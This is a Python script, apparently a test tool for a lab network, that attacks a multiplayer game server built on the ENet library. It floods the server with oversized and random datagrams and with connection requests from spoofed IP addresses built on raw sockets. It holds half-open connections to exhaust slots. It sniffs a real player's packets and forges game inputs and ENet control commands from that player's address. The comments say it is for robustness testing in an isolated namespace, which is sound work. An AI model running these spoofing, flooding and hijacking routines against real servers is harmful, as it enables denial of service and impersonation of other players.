#!/usr/bin/env python3
# A stranger to a network game, for the stranger's lab: run inside a
# namespace of netlab.sh. Every loop is bounded, and nothing is sent but
# to the address given.
#
#   stranger.py flood HOST PORT
#       datagrams too long for ENet, random ones, and a hundred forged
#       connection requests from a hundred forged addresses of the lab's
#   stranger.py silent HOST PORT SECONDS
#       real ENet connections that never say the game's hello, a new one
#       each second
#   stranger.py forge DEVICE HOST PORT
#       takes the joiner's peer number from one of its datagrams on DEVICE
#       and sends, from the joiner's own address and port, a second of
#       left and fire; then ENet's own commands: a new connection, its
#       answer, a bandwidth of a byte a second, a throttle that falls at
#       once (9 datagrams the host must drop), a ping and an acknowledgement
#       (which change nothing)
import os
import random
import socket
import struct
import sys
import time

ACKNOWLEDGE, CONNECT, VERIFY_CONNECT, ACKNOWLEDGE_FLAG = 1, 2, 3, 0x80
PING, BANDWIDTH_LIMIT, THROTTLE_CONFIGURE = 5, 10, 11
SEND_UNSEQUENCED, UNSEQUENCED_FLAG = 9, 0x40
SENT_TIME = 0x8000


def connect_request(connect_id, sent_time=1234):
    header = struct.pack(">HH", 0xFFF | SENT_TIME, sent_time)
    command = struct.pack(">BBH", CONNECT | ACKNOWLEDGE_FLAG, 0xFF, 1)
    body = struct.pack(">HBBIIIIIIIIII", 0, 0xFF, 0xFF, 1392, 32768, 2, 0, 0,
                       5000, 2, 2, connect_id, 0)
    return header + command + body


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def spoofed(source, sport, dest, dport, payload):
    udp = struct.pack("!HHHH", sport, dport, 8 + len(payload), 0) + payload
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64,
                     socket.IPPROTO_UDP, 0, socket.inet_aton(source),
                     socket.inet_aton(dest))
    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    raw.sendto(ip + udp, (dest, 0))
    raw.close()


def flood(host, port):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    random.seed(29)
    for size in (4097, 5000, 20000, 65000):
        s.sendto(b"\xab" * size, (host, port))
    for _ in range(200):
        s.sendto(os.urandom(random.choice([0, 1, 3, 8, 48, 300, 1400])), (host, port))
    for i in range(100):
        source = "10.77.0.%d" % (100 + i)
        spoofed(source, 40000 + i, host, port, connect_request(0x5000 + i))
    s.close()


def connect_silently(host, port, connect_id):
    """One connection ENet takes for made, whose hello never comes."""
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.settimeout(0.2)
    end = time.time() + 2
    while time.time() < end:
        s.sendto(connect_request(connect_id), (host, port))
        try:
            data = s.recv(4096)
        except socket.timeout:
            continue
        if len(data) < 12:
            continue
        sent_time = struct.unpack(">H", data[2:4])[0]
        command, _, sequence = struct.unpack(">BBH", data[4:8])
        if command & 0x0F != VERIFY_CONNECT:
            continue
        host_peer, _, outgoing_session = struct.unpack(">HBB", data[8:12])
        header = struct.pack(">H", host_peer | (outgoing_session & 3) << 12)
        ack = struct.pack(">BBHHH", 1, 0xFF, 0, sequence, sent_time)
        s.sendto(header + ack, (host, port))
        return s
    s.close()
    return None


def silent(host, port, seconds):
    """A new silent connection every second, so one is always there."""
    end = time.time() + seconds
    held = []
    n = 0
    while time.time() < end:
        s = connect_silently(host, port, 0x7700 + n)
        n += 1
        if s is None:
            print("never connected", flush=True)
            return 1
        if n == 1:
            print("connected", flush=True)
        held.append(s)
        time.sleep(1)
    for s in held:
        s.close()
    return 0


def forge(device, host, port):
    sniff = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0003))
    sniff.bind((device, 0))
    sniff.settimeout(1)
    end = time.time() + 10
    while time.time() < end:
        try:
            frame = sniff.recv(65535)
        except socket.timeout:
            continue
        ip = frame[14:]
        if frame[12:14] != b"\x08\x00" or len(ip) < 28:
            continue
        if ip[9] != socket.IPPROTO_UDP or socket.inet_ntoa(ip[16:20]) != host:
            continue
        length = (ip[0] & 0x0F) * 4
        sport, dport = struct.unpack("!HH", ip[length:length + 4])
        if dport != port:
            continue
        source = socket.inet_ntoa(ip[12:16])
        peer_field = struct.unpack(">H", ip[length + 8:length + 10])[0]
        break
    else:
        print("no datagram of the joiner's seen")
        return 1
    sniff.close()
    # MSG_INPUTS: first and acknowledged millisecond, then runs of equal
    # controls: a second of left and fire (0x11).
    message = struct.pack("<BII", 2, 1, 0) + bytes([250, 0x11]) * 4
    for group in range(1, 6):
        header = struct.pack(">H", peer_field & 0x3FFF)
        command = struct.pack(">BBHHH", SEND_UNSEQUENCED | UNSEQUENCED_FLAG, 1, 0,
                              group, len(message))
        spoofed(source, sport, host, port, header + command + message)
    header = struct.pack(">H", peer_field & 0x3FFF)
    enet_commands = [
        connect_request(0x4242),
        header + struct.pack(">BBH", VERIFY_CONNECT | ACKNOWLEDGE_FLAG, 0xFF, 90) +
        struct.pack(">HBB", 0, 0, 0) + struct.pack(">9I", 1392, 32768, 2, 0, 0, 5000, 2, 2, 0),
        header + struct.pack(">BBHII", BANDWIDTH_LIMIT | ACKNOWLEDGE_FLAG, 0xFF, 91, 1, 1),
        header + struct.pack(">BBHIII", THROTTLE_CONFIGURE | ACKNOWLEDGE_FLAG, 0xFF, 92,
                             1, 0, 32),
        header + struct.pack(">BBH", PING | ACKNOWLEDGE_FLAG, 0xFF, 93),
        header + struct.pack(">BBHHH", ACKNOWLEDGE, 0xFF, 0, 1, 0),
    ]
    for datagram in enet_commands:
        spoofed(source, sport, host, port, datagram)
    print("forged %d from %s:%d peer %d" % (5 + len(enet_commands), source, sport,
                                            peer_field & 0xFFF))
    return 0


def main():
    what = sys.argv[1]
    if what == "flood":
        flood(sys.argv[2], int(sys.argv[3]))
        return 0
    if what == "silent":
        return silent(sys.argv[2], int(sys.argv[3]), float(sys.argv[4]))
    if what == "forge":
        return forge(sys.argv[2], sys.argv[3], int(sys.argv[4]))
    return 2


sys.exit(main())
